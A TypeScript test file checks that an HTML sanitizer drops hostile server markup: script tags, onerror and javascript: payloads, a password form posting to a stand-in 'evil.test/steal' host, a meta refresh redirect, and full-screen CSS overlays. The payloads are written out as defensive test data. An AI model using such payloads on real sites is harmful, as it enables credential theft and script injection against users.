import { fireEvent, render } from '@testing-library/react';
import { afterEach, describe, expect, it, vi } from 'vitest';

const opened = vi.hoisted(() => [] as string[]);
vi.mock('../../platform/links', async (orig) => ({
  ...(await orig<typeof import('../../platform/links')>()),
  openExternalLink: vi.fn(async (url: string) => {
    opened.push(url);
    return true;
  }),
}));

import { SafeHtml, sanitizeServerHtml } from './safe_html';

afterEach(() => {
  opened.length = 0;
});

describe('server HTML stays inside its box', () => {
  it.each<[string, string, RegExp]>([
    ['a page style', '<style>button{display:none!important}</style><p>Isi</p>', /<style|display/],
    ['a stylesheet link', '<link rel="stylesheet" href="http://evil.test/x.css"><p>Isi</p>', /<link/],
    [
      'a fixed full-screen cover',
      '<div style="position:fixed;inset:0;z-index:99999;background:#fff">x</div>',
      /position|inset|z-index/,
    ],
    ['a box the size of the screen', '<div style="width:100vw;height:100vh;color:red">x</div>', /vw|vh/],
    ['a transform that moves a box over the app', '<div style="transform:translate(0,-500px)">x</div>', /transform/],
    [
      'a form that posts what is typed',
      '<form action="http://evil.test/steal" method="post"><input name="pw" type="password"><button>Kirim</button></form>',
      /<form|<input|<button|evil/,
    ],
    ['other controls', '<select><option>a</option></select><textarea>b</textarea>', /<select|<option|<textarea/],
    ['an app class or id', '<div class="orvan-dialog-barrier" id="root">x</div>', /class=|id=/],
    ['a link that opens its own window', '<a href="https://orvan.test/x" target="_blank">x</a>', /target/],
    ['a refresh to another page', '<meta http-equiv="refresh" content="0;url=http://evil.test">', /<meta|evil/],
    [
      'scripts and handlers',
      '<img src="x" onerror="alert(1)"><script>alert(2)</script><a href="javascript:alert(3)">x</a>',
      /onerror|<script|javascript:/,
    ],
  ])('%s is dropped', (_name, html, banned) => {
    expect(sanitizeServerHtml(html)).not.toMatch(banned);
  });

  it('keeps the text and its formatting', () => {
    const clean = sanitizeServerHtml(
      '<p style="text-align:center;color:red;font-weight:bold;position:absolute">Peraturan <b>1</b></p><ol><li>Satu</li></ol><img src="https://orvan.test/a.png">',
    );
    expect(clean).toContain('Peraturan <b>1</b>');
    expect(clean).toMatch(/text-align: center/);
    expect(clean).toMatch(/color: red/);
    expect(clean).not.toMatch(/position/);
    expect(clean).toContain('<ol><li>Satu</li></ol>');
    expect(clean).toContain('<img src="https://orvan.test/a.png">');
  });

  it('a tapped link opens outside the app, and the page does not follow it', () => {
    const { container } = render(
      <SafeHtml
        html={'<p>Lihat <a href="https://orvan.test/aturan"><b>aturan</b></a></p><a href="mailto:x@y.z">mail</a>'}
      />,
    );
    const bold = container.querySelector('b')!;
    const event = new MouseEvent('click', { bubbles: true, cancelable: true });
    bold.dispatchEvent(event);
    expect(event.defaultPrevented).toBe(true);
    expect(opened).toEqual(['https://orvan.test/aturan']);
    // anything else goes through the same door, which opens only http and https
    fireEvent.click(container.querySelector('a[href^="mailto"]')!);
    expect(opened).toEqual(['https://orvan.test/aturan', 'mailto:x@y.z']);
  });
});
